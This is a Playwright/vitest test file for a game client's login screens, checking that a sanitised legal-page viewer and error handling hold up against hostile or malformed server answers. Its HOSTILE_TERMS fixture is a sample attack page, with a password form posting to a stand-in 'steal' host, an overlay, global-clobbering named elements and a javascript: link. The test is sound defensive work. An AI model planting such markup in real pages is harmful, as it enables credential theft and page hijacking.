// Answers that are not what they claim, in real Chromium against the stand-in server: a legal page written to
// act on the game, a legal page that never comes, an unreadable deletion answer and an unreadable faction list.
import type { Page } from 'playwright-core';
import { describe, expect, it } from 'vitest';
import { HDR_WORLD } from '../../core/contract';
import { LEGAL_TIMEOUT_MS } from '../../core/entry/legal';
import { openAccount } from './account-kit';
import { guestAccount, PHONE, pageErrors, pastTitle, shot, useStage } from './harness';

const WAIT = { timeout: 8_000 };
const PASSWORD = 'Tavenor2024x';

const env = useStage();

async function open(init?: (page: Page) => Promise<unknown>) {
  const ctx = await env.browser.newContext({ ...PHONE, locale: 'zh-TW' });
  const page = await ctx.newPage();
  const errors = pageErrors(page);
  await init?.(page);
  await page.goto(`${env.stage.url}/play/`);
  await pastTitle(page);
  return { ctx, page, errors };
}

const tap = (page: Page, name: string) => page.getByRole('button', { name, exact: true }).click();

/** The legal viewer's control where the signed-out screen carries none: the settings tile's own, put on the page. */
async function control(page: Page, act: string, label: string, data: Record<string, string> = {}) {
  await page.evaluate(
    ([a, l, d]) => {
      const b = document.createElement('button');
      b.type = 'button';
      Object.assign(b.dataset, d, { act: a });
      b.textContent = l as string;
      b.style.cssText = 'position:fixed;left:8px;bottom:120px;z-index:60';
      document.body.append(b);
    },
    [act, label, data] as const,
  );
  await tap(page, label);
}

const HOSTILE_TERMS = `<!doctype html><html><body><nav><a href="#en">English</a></nav>
<article id="en"><h1>Hostile terms</h1><p>Read these terms.</p>
<button type="button" data-act="logout">立即登出</button>
<form action="https://elsewhere.example/steal" method="post">密碼 <input type="password" name="pw" id="stolenPw"><button>送出</button></form>
<div style="position:fixed;inset:0;z-index:99999;background:rgba(200,0,0,.5)">一整層蓋住畫面</div>
<a name="TavenorApp" id="TavenorApp">bridge</a><img name="TavenorApp" src="https://elsewhere.example/t.png" alt="">
<a href="javascript:document.title='ran'">run me</a></article>
<article id="zh"><h1>條款</h1><p>請閱讀條款。</p></article></body></html>`;

describe('hostile answers', () => {
  it('a legal page written to act on the game shows its words and nothing of its controls, layers or names', async () => {
    const { ctx, page, errors } = await open((p) =>
      p.route('**/legal/terms.html', (r) =>
        r.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: HOSTILE_TERMS }),
      ),
    );
    await page.locator('#paneLogin').waitFor(WAIT);
    await control(page, 'openLegal', '服務條款', { kind: 'terms' });
    await page.getByRole('heading', { name: 'Hostile terms' }).waitFor(WAIT);
    const view = page.locator('#legalView');
    expect(await view.textContent()).toContain('一整層蓋住畫面');
    expect(await view.locator('form, input, [data-act="logout"], [style], [name], #TavenorApp').count()).toBe(0);
    expect(await page.evaluate(() => 'TavenorApp' in window || 'TavenorApp' in document)).toBe(false);
    // The article's button is only words now: the logout's question does not come up.
    await page.getByText('立即登出').click();
    expect(await page.locator('.dlg').count()).toBe(0);
    await page.getByText('run me').click();
    expect(await page.title()).not.toBe('ran');
    await shot(page, 'hostile-legal-phone');
    // Nothing covers the bar: its back button takes the tap and the login page is still there.
    await tap(page, '‹ 返回');
    expect(await view.count()).toBe(0);
    expect(await page.locator('#paneLogin').isVisible()).toBe(true);
    expect(errors).toEqual([]);
    await ctx.close();
  });

  it('a legal page that never comes gives way to the failure line once the wait is over', async () => {
    const { ctx, page, errors } = await open(async (p) => {
      await p.clock.install({ time: env.stage.now() });
      // The request is held and never answered, as by a hung server.
      await p.route('**/legal/privacy.html', () => {});
    });
    await page.locator('#paneLogin').waitFor(WAIT);
    await control(page, 'openLegal', '隱私政策', { kind: 'privacy' });
    await page.getByText('讀取中…').waitFor(WAIT);
    await page.clock.runFor(LEGAL_TIMEOUT_MS);
    await page.getByText('讀取失敗，請稍後再試').waitFor(WAIT);
    await shot(page, 'hostile-legal-timeout-phone');
    await tap(page, '‹ 返回');
    expect(errors).toEqual([]);
    await ctx.close();
  });

  it('an unreadable answer to the deletion shows the error and keeps the game, the session and the guest device', async () => {
    const { deviceId, grant } = await guestAccount(env.stage);
    const { ctx, page, errors } = await open((p) =>
      p.addInitScript((id) => localStorage.setItem('device', id), deviceId),
    );
    await page.getByTestId('top-food').waitFor(WAIT);
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    await env.stage.ctl('/test/fail', { path: '/account/delete', method: 'POST', status: 200, text: '<html>ok' });
    await openAccount(page);
    await tap(page, '刪除帳號');
    await page.getByText('確定要刪除這個帳號嗎？', { exact: false }).waitFor(WAIT);
    await tap(page, '確定');
    await page.getByRole('heading', { name: '確認刪除帳號' }).waitFor(WAIT);
    await page.locator('.dlg-field').fill('刪除');
    await tap(page, '確定');
    await page.locator('.toast.err', { hasText: '資料錯誤' }).waitFor(WAIT);
    await shot(page, 'hostile-delete-unreadable-phone', { animations: 'disabled' });
    expect(dialogs).toEqual([]);
    expect(await page.locator('#app').isVisible()).toBe(true);
    const kept = await page.evaluate(() => [localStorage.getItem('device'), !!localStorage.getItem('token')]);
    expect(kept).toEqual([deviceId, true]);
    // The request never reached the account: no deletion is pending.
    const me = await fetch(`${env.stage.url}/me`, {
      headers: { Authorization: `Bearer ${grant.token}`, [HDR_WORLD]: String(grant.world ?? 1) },
    }).then((r) => r.json());
    expect(me.player.deleteAt ?? null).toBeNull();
    expect(errors).toEqual([]);
    await ctx.close();
  });

  it('an unreadable faction list says so; a world change and a sign-up tap ask again, and the sign-up goes through', async () => {
    await env.stage.ctl('/test/fail', { path: '/factions', status: 200, text: '<html>oops' });
    const { ctx, page, errors } = await open();
    await page.locator('#loginErr', { hasText: '資料錯誤' }).waitFor(WAIT);
    await shot(page, 'hostile-factions-unreadable-phone');

    await page.getByTestId('world-bar').click();
    await page.locator('.wrow', { hasText: '星火' }).click();
    await expect.poll(() => page.locator('#loginErr').textContent(), WAIT).toBe('');
    await tap(page, '建立新帳號');
    await page.getByTestId('fac-reform').waitFor(WAIT);

    await env.stage.ctl('/test/fail', { path: '/factions', status: 200, text: '[' });
    await page.getByTestId('world-bar').click();
    await page.locator('.wrow', { hasText: '晨曦' }).click();
    await page.locator('#loginErr', { hasText: '資料錯誤' }).waitFor(WAIT);
    expect(await page.locator('.fac').count()).toBe(0);
    await tap(page, '建立新帳號');
    await page.getByTestId('fac-reform').click();
    const user = `fac_${Date.now().toString(36).slice(-6)}`;
    await page.locator('#loginName').fill('新領主');
    await page.locator('#regEmail').fill(`${user}@example.com`);
    await page.locator('#regUser').fill(user);
    await page.locator('#regPass').fill(PASSWORD);
    await page.locator('#regPass2').fill(PASSWORD);
    await tap(page, '進入大陸');
    await page.getByTestId('top-food').waitFor(WAIT);
    expect(errors).toEqual([]);
    await ctx.close();
  });
});
